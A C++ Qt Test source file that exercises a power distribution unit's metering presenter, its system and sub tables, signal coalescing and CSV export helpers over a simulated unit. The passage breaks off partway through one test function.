/*
 * Runs the metering presenter and its two tables, the system table and the sub table, over a
 * simulated unit. Each test builds its own MeteringFixture, so no state passes from one test to
 * the next. Values set on boards and breakers are gathered by the tables and come out as
 * dataChanged, either when a test calls updateInterval() or when the table's own timer fires.
 * Selections go in through the presenter and are checked in the sub table and in the status
 * presenter. The export tests write CSV files to scratch folders and read them back through
 * readAll() and csvFields().
 */
#include "presenterfixture.h"

#include <breaker.h>
#include <filesizelimit.h>
#include <meteringpresenter.h>
#include <meteringsubmodel.h>
#include <meteringsystemmodel.h>
#include <sfmbreaker.h>
#include <statuspresenter.h>
#include <systemmeteringparameterinformationmodel.h>
#include <translationmanager.h>
#include <xfm.h>

#include <QAbstractItemModelTester>
#include <QSignalSpy>
#include <QStandardItemModel>
#include <QTextCodec>
#include <QtTest>

#include <algorithm>
#include <memory>

using namespace ViewsTest;
using App::MeteringSubModel;
using App::MeteringSystemModel;

namespace {

// A third panel board, PBM 2 side A, logical id 2, whose breakers the
// configuration lists out of slot order.
constexpr int PbmNorth = 7;

// Gives fixed texts for the head of the Export All file, so that exportAll() can compare those
// lines word for word, for example "Model,PDU 300".
class TestAbout : public FakeAboutPresenter
{
public:
    QString serialNumber() const override { return QStringLiteral("SN-7"); }
    QString model() const override { return QStringLiteral("PDU 300"); }
    QString namePlateRating() const override { return QStringLiteral("300 kVA"); }
    QString configuredCapacity() const override { return QStringLiteral("250 kVA"); }
    QString modelNumber() const override { return QStringLiteral("M-300"); }
};

using Row = QPair<int, int>; // board, breaker

// The metering presenter over the fixture's unit plus PBM 2, with the
// status presenter it hands selections to, wired as start-up does.
struct MeteringFixture : PresenterFixture
{
    // Builds everything in the order the parts depend on each other: configuration first, then the
    // boards, then the presenters, then the system rows. leftOut goes to configureUnit();
    // exportAllWithoutTransformer() passes Xfm1 and then finds that board absent from the model.
    explicit MeteringFixture(const QList<int> &leftOut = {})
    {
        configureUnit(leftOut);
        const QString yes = QStringLiteral("Yes");
        put(PbmNorth, Unit::Enabled, yes);
        put(PbmNorth, Unit::BoardName, QStringLiteral("Panel North"));
        put(PbmNorth, Unit::PanelInstalled, yes);
        put(PbmNorth, Unit::PanelBoardLayout, QStringLiteral("IN-LINE LEFT"));
        put(PbmNorth, Unit::NumPanelBoardPoles, 42);
        put(PbmNorth, Unit::LogicalPanelID, 2);
        // Slot 0 is enabled as well but gives no breaker row: for this board the sub table lists
        // slots 2, 5 and 7 under the board's own row.
        putBreaker(PbmNorth, 0, Unit::BreakerEnabled, yes);
        const struct
        {
            int slot;
            int poles;
            const char *name;
        } breakers[] = {{7, 2, "North 7"}, {2, 1, "North 2"}, {5, 1, "North 5"}};
        for (const auto &b : breakers) {
            putBreaker(PbmNorth, b.slot, Unit::BreakerEnabled, yes);
            putBreaker(PbmNorth, b.slot, Unit::BreakerNumPoles, b.poles);
            putBreaker(PbmNorth, b.slot, Unit::NeutralLocation, QStringLiteral("NONE"));
            // The logical ids become 17, 12 and 15 for slots 7, 2 and 5. No id equals a slot on
            // this board, so a mix-up of the two shows in the slot lists the tests expect.
            putBreaker(PbmNorth, b.slot, Unit::LogicalBreakerID, b.slot + 10);
            putBreaker(PbmNorth, b.slot, Unit::BreakerLabel, QString::fromLatin1(b.name));
        }
        // The returned board is dropped; the call is made for its effect in the model. Both calls
        // come after the last put() and putBreaker(), when the configuration of this board is
        // complete, and before the presenters are created.
        model->board(PbmNorth);
        model->processPendingBoards();

        about = new TestAbout;
        // The presenter gets a pointer to the fixture's own item model and not a copy. Its single
        // row comes out in Export All as "MCP,1.2,".
        about->versions = &versions;
        versions.setHorizontalHeaderLabels({QStringLiteral("Component"), QStringLiteral("Version")});
        versions.appendRow({new QStandardItem(QStringLiteral("MCP")), new QStandardItem(QStringLiteral("1.2"))});
        pm.registerAboutPresenter(about);
        // The status presenter is set and initialised before the metering presenter exists,
        // because the metering presenter hands its selections to it.
        status = new App::StatusPresenter(model.get(), &store, *formats);
        pm.setStatusPresenter(status);
        status->init();
        metering = new App::MeteringPresenter(model.get(), store);
        pm.registerMeteringsPresenter(metering);
        metering->init();
        // Builds the rows at once. modelInit() would only schedule the rebuild for a second later,
        // and a test would start with rows that are not there yet.
        system()->internalModelInit();
    }

    MeteringSystemModel *system() const { return metering->systemTable(); }
    MeteringSubModel *sub() const { return metering->subTable(); }
    // Reduces the rows to comparable pairs. The second number is -1 for a panel board or
    // panel-type subfeed module, 0 for an input or the transformer, and the breaker id for a
    // stand-alone subfeed breaker.
    QList<Row> systemRows() const
    {
        QList<Row> rows;
        for (const MeteringSystemModel::MeteringRow &r : system()->rows())
            rows.append({r.board, r.breaker});
        return rows;
    }
    // Searches the current rows on each call, so the answer stays right after a rebuild. A pair
    // that is not listed gives -1, which the tables treat as no row.
    int rowOf(int board, int breaker) const { return systemRows().indexOf({board, breaker}); }
    QSharedPointer<model::Breaker> breaker(int b, int id) const { return this->board(b)->breaker(id); }

    QStandardItemModel versions;
    TestAbout *about;               // owned by pm
    App::StatusPresenter *status;   // owned by pm
    App::MeteringPresenter *metering; // owned by pm
};

// Inputs, the transformer, panel boards by logical panel id (PBM 6: 1,
// PBM 7: 2, PBM 5: 3), the panel-type subfeed module, then the stand-alone
// subfeed breakers by logical breaker id (2: 1, 4: 2, 1: 3).
const QList<Row> UnitRows{{Input1, 0},        {Input2, 0},       {Xfm1, 0},           {PbmSideBySide, -1},
                          {PbmNorth, -1},     {PbmInline, -1},   {SfmPanel, -1},      {SfmSubfeeds, 2},
                          {SfmSubfeeds, 4},   {SfmSubfeeds, 1}};

// Splits one line of comma-separated text, quoted fields as RFC 4180 has them.
QStringList csvFields(const QString &line)
{
    // The last field is appended after the loop, so there is one more field than there are
    // unquoted commas: "a," gives "a" and an empty field, and an empty line gives one empty field.
    // Callers split the text at line feeds first, so a quoted field must not hold one.
    QStringList fields;
    QString field;
    bool quoted = false;
    for (int i = 0; i < line.size(); ++i) {
        const QChar c = line.at(i);
        if (quoted) {
            // Inside quotes a doubled quote stands for one, and the extra ++i steps over its
            // second half. In the ending """ of "Pump 6, ""north""" the first two give one quote
            // character and the third closes the field. This case has to be tested before the
            // closing quote.
            if (c == QLatin1Char('"') && i + 1 < line.size() && line.at(i + 1) == QLatin1Char('"')) {
                field += c;
                ++i;
            } else if (c == QLatin1Char('"')) {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == QLatin1Char('"')) {
            quoted = true;
        } else if (c == QLatin1Char(',')) {
            fields.append(field);
            field.clear();
        } else {
            field += c;
        }
    }
    fields.append(field);
    return fields;
}

// A file that cannot be opened gives the same empty array as an empty file. Tests therefore
// compare contents and do not take an empty result as proof of anything.
QByteArray readAll(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

} // namespace

// Qt Test runs the private slots as tests. A slot with a partner named _data runs once for each
// row of that table, with a new fixture each time.
class tst_Metering : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // Rows: inputs, transformers, panel boards and panel-type subfeed
    // modules by logical id, then stand-alone subfeed breakers by id.
    void systemRows();
    // Equal logical ids list each board or breaker once, by board, then id.
    void equalLogicalIdsListEachOnce();
    // Asks for rows below zero and past the end too; these answer with false, -1 or an empty
    // string.
    void systemRowQueries();
    // A burst of board events rebuilds once, a second after the first.
    void rebuildsAreMerged();
    // Checks which value of which object each column shows, and which cells stay empty.
    void systemCells();
    // Two changes of one value give one dataChanged over the cells that
    // show it.
    void systemChangesAreCoalesced_data();
    void systemChangesAreCoalesced();
    // The same merging as above, but left to the table's own timer.
    void changesAreAnnouncedASecondLater();
    // A board value shown on several rows marks each of them, once per
    // change even after rebuilds.
    void sharedValueMarksEveryRow();
    // A value changed on another thread is recorded on the table's thread.
    void changeFromAnotherThreadIsQueued();
    // A relay reports its values by position once something listens.
    void relayReportsPositions();
    // Breaker rows are sorted by slot number, whatever the display positions or the order in the
    // configuration.
    void subRowsFollowSlots();
    void subCells();
    void subChangesAreCoalesced_data();
    void subChangesAreCoalesced();
    // With no board the sub table keeps one row, and that row is empty.
    void subWithoutBoard();

    void presenterFollowsSelection();
    void selectSubMetering_data();
    void selectSubMetering();

    void exportAll();
    void exportAllEncoding_data();
    void exportAllEncoding();
    void exportAllLeavesOutDisabledBoards();
    // The columns and their names must not depend on a transformer being there.
    void exportAllWithoutTransformer();
    void exportAllQuotesFields();
    // A board or breaker name that a spreadsheet would run as a formula is
    // written as text, in Export All and in the table shown; ordinary names
    // and the numbers stay as they were.
    void exportNamesAsText_data();
    void exportNamesAsText();
    void exportFileNames_data();
    void exportFileNames();
    // A refused name or a failed write must leave an existing file as it was.
    void exportRefusedOrFailed();
    void exportSelectedTable();
};

void tst_Metering::systemRows()
{
    MeteringFixture f;
    // The tester checks the model when it is constructed and again on the model's signals while it
    // lives. In this mode an inconsistency fails the test.
    QAbstractItemModelTester tester(f.system(), QAbstractItemModelTester::FailureReportingMode::QtTest);
    QCOMPARE(f.systemRows(), UnitRows);
    QCOMPARE(f.system()->columnCount(), 13);
    // The row numbers below are positions in UnitRows: 0 is Input1, 2 is Xfm1, 4 is PbmNorth and 7
    // is breaker 2 of the stand-alone subfeeds.
    QCOMPARE(f.system()->parameterModel(0)->valueList().size(), 4);  // an input
    QCOMPARE(f.system()->parameterModel(2)->valueList().size(), 9);  // the transformer
    QCOMPARE(f.system()->parameterModel(7)->valueList().size(), 9);  // a subfeed breaker
    QCOMPARE(f.system()->parameterModel(7)->modelLookupName(), QStringLiteral("SFM18"));
    QCOMPARE(f.system()->parameterModel(4)->modelLookupName(), QStringLiteral("PBM7"));
    // The row one past the end has no relay, so callers have to expect null.
    QVERIFY(!f.system()->parameterModel(UnitRows.size()));
    const QHash<int, QByteArray> roles = f.system()->roleNames();
    QCOMPARE(roles.keys().size(), 3);
    QCOMPARE(roles.value(298), QByteArray("firstRowHeaderRole"));
    QCOMPARE(roles.value(300), QByteArray("severity"));
    QCOMPARE(roles.value(301), QByteArray("alarmState"));
    // Role 301 has a name for the view but no value in this cell: data() answers with an invalid
    // variant.
    QVERIFY(!f.system()->index(0, 0).data(301).isValid());
}

void tst_Metering::equalLogicalIdsListEachOnce()
{
    MeteringFixture f;
    // Now PBM 6 and PBM 7 share logical id 1, and so do subfeed breakers 2 and 4. A table keyed by
    // logical id alone would lose one of each pair. With ties settled by board and then by id, the
    // order stays what it was.
    f.put(PbmNorth, Unit::LogicalPanelID, 1);              // as PBM 6
    f.putBreaker(SfmSubfeeds, 4, Unit::LogicalBreakerID, 1); // as breaker 2
    // The two calls above change only the configuration; this rebuild makes the rows take up the
    // new ids.
    f.system()->internalModelInit();
    const QList<Row> expected{{Input1, 0},      {Input2, 0},      {Xfm1, 0},        {PbmSideBySide, -1},
                              {PbmNorth, -1},   {PbmInline, -1},  {SfmPanel, -1},   {SfmSubfeeds, 2},
                              {SfmSubfeeds, 4}, {SfmSubfeeds, 1}};
    QCOMPARE(f.systemRows(), expected);
}

void tst_Metering::systemRowQueries()
{
    MeteringFixture f;
    MeteringSystemModel *t = f.system();
    const int pbm = f.rowOf(PbmInline, -1);
    const int sub = f.rowOf(SfmSubfeeds, 4);
    // Only rows that open into a list of breakers have children: the panel board and the
    // panel-type subfeed module do, an input and a single subfeed breaker do not.
    QVERIFY(t->hasChildren(pbm));
    QVERIFY(t->hasChildren(f.rowOf(SfmPanel, -1)));
    QVERIFY(!t->hasChildren(0));
    QVERIFY(!t->hasChildren(sub));
    QVERIFY(!t->hasChildren(-1));
    QVERIFY(!t->hasChildren(UnitRows.size()));
    QCOMPARE(t->getSubIndexFromIndex(0), 0);
    // -1 has two meanings here: a board with breakers of its own, and, as the check of the row
    // past the end shows, no row at all. hasChildren() tells the two apart.
    QCOMPARE(t->getSubIndexFromIndex(pbm), -1);
    QCOMPARE(t->getSubIndexFromIndex(sub), 4);
    QCOMPARE(t->getSubIndexFromIndex(UnitRows.size()), -1);
    QCOMPARE(t->getBoardFromIndex(sub), int(SfmSubfeeds));
    QCOMPARE(t->getBoardFromIndex(-2), -1);
    QCOMPARE(t->rowName(pbm), f.board(PbmInline)->name());
    // A subfeed breaker row goes by the breaker's name, a panel board row by the board's.
    QCOMPARE(t->rowName(sub), QStringLiteral("Sub 2-4"));
    QCOMPARE(t->rowName(UnitRows.size()), QString());
}

void tst_Metering::rebuildsAreMerged()
{
    MeteringFixture f;
    // Created after the fixture has built its rows, so that first build is not counted.
    QSignalSpy rebuilt(f.system(), &MeteringSystemModel::systemModelChanged);
    QElapsedTimer clock;
    clock.start();
    f.system()->modelInit();
    f.system()->modelInit();
    Q_EMIT f.model->boardProcessed(PbmInline); // the presenter's wiring
    QVERIFY(rebuilt.wait(3000));
    // The clock starts before the first request, so the time covers the whole delay. The bound of
    // 900 ms leaves room below the full second, since a coarse Qt timer may fire up to 5 percent
    // early.
    QVERIFY(clock.elapsed() >= 900);
    // wait() returns at the first signal. Without this pause a second rebuild that came shortly
    // after would go unseen and the count of 1 would prove little.
    QTest::qWait(200);
    QCOMPARE(rebuilt.count(), 1);
    QCOMPARE(f.systemRows(), UnitRows);
}

void tst_Metering::systemCells()
{
    MeteringFixture f;
    model::Mains *pbm = f.board(PbmInline);
    // The three phases get different numbers here and below, so a cell that shows the wrong phase
    // does not match.
    pbm->voltageLineToLine.setValue(480, 481, 482);
    pbm->current.setValue(10, 20, 30);
    pbm->load.setValue(40);
    pbm->realPower.setValue(5);
    // The peak column shows the largest phase. Of 7, 9 and 8 that is the second, hence value2Str()
    // below; the transformer's 3, 11 and 2 give the second too, and the breaker's 2, 1 and 12 the
    // third.
    pbm->peakCurrent.setValue(7, 9, 8);
    pbm->peakDemand.setValue(6);
    pbm->frequency.setValue(60);
    pbm->state.setValue(2);
    model::Mains *xfm = f.board(Xfm1);
    xfm->peakCurrent.setValue(3, 11, 2);
    xfm->current.setValue(1, 2, 3);
    model::Mains *sfm = f.board(SfmSubfeeds);
    sfm->frequency.setValue(50);
    sfm->voltageLineToLine.setValue(400, 401, 402);
    const QSharedPointer<model::Breaker> k = f.breaker(SfmSubfeeds, 4);
    k->current.setValue(1, 2, 3);
    // The load column of a breaker row also takes the largest phase: of 4, 6 and 5 it is the
    // second.
    k->currentLoad.setValue(4, 6, 5);
    k->peakCurrent.setValue(2, 1, 12);
    k->state.setValue(1);

    MeteringSystemModel *t = f.system();
    // Columns: 1 name, 2 frequency, 3 to 5 voltage, 6 to 8 current, 9 load, 10 power, 11 peak
    // current, 12 peak demand. The expected texts come from the values' own string functions, so
    // the checks fix which value a cell shows and not how it is formatted.
    const auto cell = [t](int row, int column) { return t->index(row, column).data(); };
    const int p = f.rowOf(PbmInline, -1);
    QCOMPARE(cell(p, 1), QVariant(pbm->name()));
    QCOMPARE(cell(p, 2), QVariant(pbm->frequency.valueStr()));
    QCOMPARE(cell(p, 4), QVariant(pbm->voltageLineToLine.value2Str()));
    QCOMPARE(cell(p, 8), QVariant(pbm->current.value3Str()));
    QCOMPARE(cell(p, 9), QVariant(pbm->load.valueStr()));
    QCOMPARE(cell(p, 11), QVariant(pbm->peakCurrent.value2Str()));
    QCOMPARE(cell(p, 12), QVariant(pbm->peakDemand.valueStr()));
    // Column 0 carries the state under role 300 and has no text of its own, as the check after
    // this one shows. Column 13 lies past the last column.
    QCOMPARE(t->index(p, 0).data(300), QVariant(2));
    QVERIFY(!cell(p, 0).isValid());
    QVERIFY(!cell(p, 13).isValid());

    // The transformer's peak current is the board's largest phase.
    const int x = f.rowOf(Xfm1, 0);
    QCOMPARE(cell(x, 11), QVariant(xfm->peakCurrent.value2Str()));
    QCOMPARE(cell(x, 6), QVariant(xfm->current.value1Str()));

    // Inputs hold no breakers: their current cells stay empty.
    QVERIFY(!cell(0, 6).isValid());
    QVERIFY(cell(0, 3).isValid());

    // A subfeed breaker row: the breaker's meters, the board's frequency
    // and voltages.
    const int s = f.rowOf(SfmSubfeeds, 4);
    QCOMPARE(cell(s, 1), QVariant(QStringLiteral("Sub 2-4")));
    QCOMPARE(cell(s, 2), QVariant(sfm->frequency.valueStr()));
    QCOMPARE(cell(s, 5), QVariant(sfm->voltageLineToLine.value3Str()));
    QCOMPARE(cell(s, 7), QVariant(k->current.value2Str()));
    QCOMPARE(cell(s, 9), QVariant(k->currentLoad.value2Str()));
    QCOMPARE(cell(s, 11), QVariant(k->peakCurrent.value3Str()));
    QCOMPARE(t->index(s, 0).data(300), QVariant(1));

    // Without its breaker object the row keeps the board's cells.
    sfm->removeBreaker(4);
    // The rows are not rebuilt after the removal, so the breaker has to be looked up on the board
    // when the cell is read. The local pointer k still keeps the object alive; it is only the
    // board that no longer has it.
    QVERIFY(!cell(s, 1).isValid());
    QVERIFY(!cell(s, 7).isValid());
    QCOMPARE(cell(s, 2), QVariant(sfm->frequency.valueStr()));

    QCOMPARE(t->headerData(3, Qt::Horizontal), QVariant(QStringLiteral("Ph. A")));
    // Under role 298 the section counts header groups and not columns. Group 1 spans the voltage
    // columns 3 to 5. There are seven groups, 0 to 6, so section 7 has no text, although column 7
    // exists.
    QCOMPARE(t->headerData(1, Qt::Horizontal, 298), QVariant(QStringLiteral("Voltage L-L (Volts)")));
    QVERIFY(!t->headerData(7, Qt::Horizontal, 298).isValid());
    QVERIFY(!t->headerData(1, Qt::Vertical).isValid());
}

void tst_Metering::systemChangesAreCoalesced_data()
{
    QTest::addColumn<int>("board");
    QTest::addColumn<int>("breaker");
    QTest::addColumn<QString>("value"); // member of the board (or breaker)
    QTest::addColumn<int>("first");
    QTest::addColumn<int>("last");
    // Breaker -1 stands for the panel board's own row, as in rowOf(). The last two numbers are the
    // first and last column expected in the signal, so a value with three phases gives one range,
    // such as 3 to 5 for the voltage.
    QTest::newRow("panel frequency") << int(PbmInline) << -1 << "frequency" << 2 << 2;
    QTest::newRow("panel voltage") << int(PbmInline) << -1 << "voltage" << 3 << 5;
    QTest::newRow("panel current") << int(PbmInline) << -1 << "current" << 6 << 8;
    QTest::newRow("panel load") << int(PbmInline) << -1 << "load" << 9 << 9;
    QTest::newRow("panel power") << int(PbmInline) << -1 << "power" << 10 << 10;
    QTest::newRow("panel peak current") << int(PbmInline) << -1 << "peak current" << 11 << 11;
    QTest::newRow("panel peak demand") << int(PbmInline) << -1 << "peak demand" << 12 << 12;
    QTest::newRow("input voltage") << int(Input2) << 0 << "voltage" << 3 << 5;
    QTest::newRow("subfeed breaker current") << int(SfmSubfeeds) << 2 << "breaker current" << 6 << 8;
    QTest::newRow("subfeed breaker load") << int(SfmSubfeeds) << 2 << "breaker load" << 9 << 9;
    // The power cell shows the breaker's real power.
    QTest::newRow("subfeed breaker power") << int(SfmSubfeeds) << 2 << "breaker power" << 10 << 10;
    // A board value on a breaker row: the voltage cells of a subfeed breaker show the voltage of
    // its module.
    QTest::newRow("subfeed board voltage") << int(SfmSubfeeds) << 2 << "voltage" << 3 << 5;
}

void tst_Metering::systemChangesAreCoalesced()
{
    QFETCH(int, board);
    QFETCH(int, breaker);
    QFETCH(QString, value);
    QFETCH(int, first);
    QFETCH(int, last);
    MeteringFixture f;
    model::Mains *b = f.board(board);
    // Null for board rows, where breaker is -1 or 0. The values whose names begin with "breaker"
    // use this pointer, so they may only be paired with a breaker id above 0.
    const QSharedPointer<model::Breaker> k = breaker > 0 ? f.breaker(board, breaker) : nullptr;
    const int row = f.rowOf(board, breaker);
    QVERIFY(row >= 0);
    const auto change = [&](double v) {
        // The names must match the data table exactly. A name not listed here changes nothing, and
        // the test then fails because no range is found.
        if (value == QLatin1String("frequency"))
            b->frequency.setValue(v);
        else if (value == QLatin1String("voltage"))
            b->voltageLineToLine.setValue(v, v, v);
        else if (value == QLatin1String("current"))
            b->current.setValue(v, v, v);
        else if (value == QLatin1String("load"))
            b->load.setValue(v);
        else if (value == QLatin1String("power"))
            b->realPower.setValue(v);
        else if (value == QLatin1String("peak current"))
            b->peakCurrent.setValue(v, v, v);
        else if (value == QLatin1String("peak demand"))
            b->peakDemand.setValue(v);
        else if (value == QLatin1String("breaker current"))
            k->current.setValue(v, v, v);
        else if (value == QLatin1String("breaker load"))
            k->currentLoad.setValue(v, v, v);
        else if (value == QLatin1String("breaker power"))
            k->realPower.setValue(v);
    };
    QSignalSpy changed(f.system(), &QAbstractItemModel::dataChanged);
    // Two different numbers, so that the second call is a change as well and there is something to
    // merge.
    change(1);
    change(2);
    // Announces the pending cells now, without waiting for the timer.
    f.system()->updateInterval();
    QList<QPair<QModelIndex, QModelIndex>> ranges;
    for (const QList<QVariant> &signal : qAsConst(changed)) {
        // A value of the subfeed module also marks the rows of its other breakers, so only the
        // signals that start in the row under test are counted.
        const QModelIndex from = signal.at(0).value<QModelIndex>();
        if (from.row() == row)
            ranges.append({from, signal.at(1).value<QModelIndex>()});
    }
    QCOMPARE(ranges.size(), 1);
    QCOMPARE(ranges.at(0).first, f.system()->index(row, first));
    QCOMPARE(ranges.at(0).second, f.system()->index(row, last));
    // Nothing is left pending.
    changed.clear();
    f.system()->updateInterval();
    QCOMPARE(changed.count(), 0);
}

void tst_Metering::changesAreAnnouncedASecondLater()
{
    // Unlike systemChangesAreCoalesced(), this test never calls updateInterval(), so the signal
    // can only come from the timer.
    MeteringFixture f;
    QSignalSpy changed(f.system(), &QAbstractItemModel::dataChanged);
    QElapsedTimer clock;
    clock.start();
    f.board(PbmInline)->load.setValue(1);
    f.board(PbmInline)->load.setValue(2);
    QVERIFY(changed.wait(3000));
    QVERIFY(clock.elapsed() >= 900);
    // Gives a second signal time to arrive; the two changes must share one.
    QTest::qWait(100);
    QCOMPARE(changed.count(), 1);
}

void tst_Metering::sharedValueMarksEveryRow()
{
    MeteringFixture f;
    // Taken before the rebuilds and still valid after them, since the configuration does not
    // change. These are rows 7, 8 and 9.
    const QList<int> rows{f.rowOf(SfmSubfeeds, 2), f.rowOf(SfmSubfeeds, 4), f.rowOf(SfmSubfeeds, 1)};
    // Together with the fixture's own build the rows are now made three times. Connections left
    // over from earlier rows must not add signals.
    f.system()->internalModelInit();
    f.system()->internalModelInit();
    QSignalSpy changed(f.system(), &QAbstractItemModel::dataChanged);
    f.board(SfmSubfeeds)->frequency.setValue(50);
    f.board(SfmSubfeeds)->frequency.setValue(60);
    f.board(SfmSubfeeds)->load.setValue(50); // a board value no subfeed row shows
    f.system()->updateInterval();
    // One signal for each of the three rows, in row order and for column 2 only. The two frequency
    // changes merge into one, and the load adds nothing.
    QCOMPARE(changed.count(), rows.size());
    for (int i = 0; i < rows.size(); ++i) {
        QCOMPARE(changed.at(i).at(0).value<QModelIndex>(), f.system()->index(rows.at(i), 2));
        QCOMPARE(changed.at(i).at(1).value<QModelIndex>(), f.system()->index(rows.at(i), 2));
    }
}

void tst_Metering::changeFromAnotherThreadIsQueued()
{
    MeteringFixture f;
    const int row = f.rowOf(PbmInline, -1);
    QSignalSpy changed(f.system(), &QAbstractItemModel::dataChanged);
    // The value is set on the new thread, while the test thread blocks in wait() and handles no
    // events. The queued change is therefore still undelivered afterwards. wait() also makes sure
    // the thread has ended before its QThread object is deleted, which Qt requires.
    std::unique_ptr<QThread> bus(QThread::create([&f] { f.board(PbmInline)->realPower.setValue(12); }));
    bus->start();
    QVERIFY(bus->wait(5000));
    // Not yet recorded: the change waits for the table's thread.
    f.system()->updateInterval();
    QCOMPARE(changed.count(), 0);
    // The table's own timer announces it.
    QTRY_COMPARE_WITH_TIMEOUT(changed.count(), 1, 3000);
    // Column 10 is the real power.
    QCOMPARE(changed.at(0).at(0).value<QModelIndex>(), f.system()->index(row, 10));

    // A change still queued when the rows are rebuilt is dropped: the
    // reset shows it.
    bus.reset(QThread::create([&f] { f.board(PbmInline)->realPower.setValue(13); }));
    bus->start();
    QVERIFY(bus->wait(5000));
    f.system()->internalModelInit();
    // Delivers the queued change, which now belongs to rows that have been replaced. Without this
    // call the count would stay at 1 simply because nothing had arrived.
    QCoreApplication::processEvents();
    f.system()->updateInterval();
    QCOMPARE(changed.count(), 1);
}

void tst_Metering::relayReportsPositions()
{
    MeteringFixture f;
    App::SystemMeteringParameterInformationModel *relay = f.system()->parameterModel(f.rowOf(SfmSubfeeds, 4));
    QSignalSpy positions(relay, &App::SystemMeteringParameterInformationModel::changed);
    // Three changes but two reports, since breaker 2 belongs to the relay of another row. The
    // reports come at once, with no updateInterval(). A position is not a column: the breaker's
    // load has position 5 but is shown in column 9.
    f.breaker(SfmSubfeeds, 4)->currentLoad.setValue(1, 2, 3);
    f.board(SfmSubfeeds)->frequency.setValue(59);
    f.breaker(SfmSubfeeds, 2)->currentLoad.setValue(1, 2, 3);
    QCOMPARE(positions.count(), 2);
    QCOMPARE(positions.at(0).at(0), QVariant(5));
    QCOMPARE(positions.at(1).at(0), QVariant(2));
}

void tst_Metering::subRowsFollowSlots()
{
    MeteringFixture f;
    // Display positions that disagree with the slot order.
    model::Mains *north = f.board(PbmNorth);
    north->breakerPositions = {{0, 7}, {1, 2}, {2, 5}};
    f.metering->setSelectedMetering(f.rowOf(PbmNorth, -1));
    MeteringSubModel *t = f.sub();
    QAbstractItemModelTester tester(t, QAbstractItemModelTester::FailureReportingMode::QtTest);
    QCOMPARE(t->board(), PbmNorth);
    // Sorted by slot: neither the configuration's order 7, 2, 5 nor the positions set above have
    // an effect.
    QCOMPARE(t->breakerSlots(), (QList<int>{2, 5, 7}));
    // Row 0 is the board itself; its three breakers follow.
    QCOMPARE(t->rowCount(), 4);
    const QStringList names{t->index(1, 1).data().toString(), t->index(2, 1).data().toString(),
                            t->index(3, 1).data().toString()};
    QCOMPARE(names, (QStringList{QStringLiteral("2 North 2"), QStringLiteral("5 North 5"),
                                 QStringLiteral("7 North 7")}));
    // Row 0 gives 0, rows 1 to 3 give the slots 2, 5 and 7, and row 4, one past the end, gives -1.
    for (int row = 0; row <= 4; ++row)
        QCOMPARE(t->getSubIndexFromIndex(row), (QList<int>{0, 2, 5, 7, -1}).at(row));
    // A negative row comes back as it was given, so the caller must not test for -1 alone.
    QCOMPARE(t->getSubIndexFromIndex(-3), -3);
    // The phase names depend on the board selected: a panel board has L1 in its column headers,
    // while the subfeed module selected below has "Ph. C".
    QCOMPARE(t->headerData(2, Qt::Horizontal), QVariant(QStringLiteral("L1")));
    QCOMPARE(t->roleNames().keys().size(), 3);

    f.metering->setSelectedMetering(f.rowOf(SfmPanel, -1));
    QCOMPARE(t->headerData(4, Qt::Horizontal), QVariant(QStringLiteral("Ph. C")));
    // The same section number with another role means something else: column 4 is phase C, while
    // header group 4 is the energy, which sits above column 7.
    QCOMPARE(t->headerData(4, Qt::Horizontal, 298), QVariant(QStringLiteral("Energy")));
}

void tst_Metering::subCells()
{
    MeteringFixture f;
    f.metering->setSelectedMetering(f.rowOf(PbmInline, -1));
    model::Mains *b = f.board(PbmInline);
    // Columns of the sub table: 1 name, 2 to 4 current, 5 load, 6 power, 7 energy, 8 peak current,
    // 9 peak demand. There is no frequency or voltage, unlike in the system table.
    b->energy.setValue(77);
    b->peakCurrent.setValue(1, 5, 3);
    const QSharedPointer<model::Breaker> k = f.breaker(PbmInline, 6);
    k->currentLoad.setValue(10, 30, 20);
    k->energy.setValue(12);
    k->state.setValue(2);
    MeteringSubModel *t = f.sub();
    // One is added because row 0 is the board. A slot that is not listed would give -1 + 1 = 0 and
    // so point at the board row unnoticed; the slot used here must exist.
    const int row = t->breakerSlots().indexOf(6) + 1;
    QCOMPARE(t->index(0, 1).data(), QVariant(b->name()));
    QCOMPARE(t->index(0, 7).data(), QVariant(b->energy.valueStr()));
    QCOMPARE(t->index(0, 8).data(), QVariant(b->peakCurrent.value2Str()));
    // The text is the slot number, a space and the breaker's name.
    QCOMPARE(t->index(row, 1).data(), QVariant(QStringLiteral("6 Pump 6")));
    QCOMPARE(t->index(row, 5).data(), QVariant(k->currentLoad.value2Str()));
    QCOMPARE(t->index(row, 7).data(), QVariant(k->energy.valueStr()));
    QCOMPARE(t->index(row, 0).data(300), QVariant(2));
    QVERIFY(!t->index(row, 0).data().isValid());
    QVERIFY(!t->index(row, 1).data(301).isValid());

    // A board that is not a panel shows nothing.
    b->panelBoard = false;
    // The flag changes without a rebuild, so data() has to look at it each time a cell is read.
    QVERIFY(!t->index(0, 1).data().isValid());
    QVERIFY(!t->index(row, 1).data().isValid());
}

void tst_Metering::subChangesAreCoalesced_data()
{
    QTest::addColumn<int>("breaker"); // 0 the board row
    QTest::addColumn<QString>("value");
    QTest::addColumn<int>("first"); // -1: no change shown
    QTest::addColumn<int>("last");
    QTest::newRow("breaker current") << 6 << "current" << 2 << 4;
    QTest::newRow("breaker load") << 6 << "load" << 5 << 5;
    QTest::newRow("breaker energy") << 6 << "energy" << 7 << 7;
    QTest::newRow("breaker peak demand") << 6 << "peak demand" << 9 << 9;
    QTest::newRow("board current") << 0 << "current" << 2 << 4;
    QTest::newRow("board load") << 0 << "load" << 5 << 5;
    QTest::newRow("board peak current") << 0 << "peak current" << 8 << 8;
    QTest::newRow("board power") << 0 << "power" << 6 << 6;
    QTest::newRow("board energy") << 0 << "energy" << 7 << 7;
    QTest::newRow("board frequency, not shown") << 0 << "frequency" << -1 << -1;
}

void tst_Metering::subChangesAreCoalesced()
{
    QFETCH(int, breaker);
    QFETCH(QString, value);
    QFETCH(int, first);
    QFETCH(int, last);
    MeteringFixture f;
    f.metering->setSelectedMetering(f.rowOf(PbmInline, -1));
    MeteringSubModel *t = f.sub();
    model::Mains *b = f.board(PbmInline);
    const QSharedPointer<model::Breaker> k = f.breaker(PbmInline, 6);
    const int row = breaker == 0 ? 0 : t->breakerSlots().indexOf(breaker) + 1;
    const auto change = [&](double v) {
        // A misspelt value name changes nothing. Most rows would then fail for lack of a signal,
        // but the row that expects none would still pass, so "frequency" has to match exactly.
        if (breaker == 0) {
            if (value == QLatin1String("current"))
